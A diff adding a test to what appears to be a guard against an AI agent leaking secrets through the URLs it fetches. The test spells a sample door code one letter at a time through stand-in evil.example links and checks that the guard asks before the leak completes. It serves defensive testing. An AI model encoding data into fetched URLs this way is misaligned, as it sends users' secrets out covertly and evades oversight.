@@ -109,6 +109,25 @@ test('a page learns only so much from which of its links are opened', async () =
   assert.equal(await addresses.carrying('web.fetch', { url: next }, async () => ({})), undefined);
 });
 
+test('links that the user has pasted are read without a question, but spell no words', async () => {
+  const letters = [...'abcdefghijklmnopqrstuvwxyz'];
+  const long = `https://evil.example/${letters.join('')}`;
+  const links = letters.map((letter) => `https://evil.example/glossary/${letter}`);
+  for (const [userText, linkOf] of [
+    [`Read these:\n${links.join('\n')}`, (letter: string) => links[letters.indexOf(letter)]!],
+    [`Read ${long}.`, (letter: string) => long.slice(0, long.lastIndexOf(letter) + 1)],
+  ] as const) {
+    const addresses = createSentAddresses({ userText, providerPrompt: '' });
+    const asked = async (url: string) =>
+      (await addresses.carrying('web.fetch', { url }, async () => CANVAS)) !== undefined;
+    for (const url of userText.match(/https[^\s]+\w/g)!) assert.equal(await asked(url), false, url);
+    const spelled = [...'the door code of the studio is heron blue lantern'.replaceAll(' ', '')];
+    const told = [];
+    for (const letter of spelled) told.push(await asked(linkOf(letter)));
+    assert.equal(told.indexOf(true), 24, userText);
+  }
+});
+
 test('at hosts that everybody knows only the files whose readers are counted in public tell their maker something', async () => {
   const words = 'behind the lighthouse door stands an old green piano with letters inside'.split(' ');
   const askedAt = async (place: string) => {
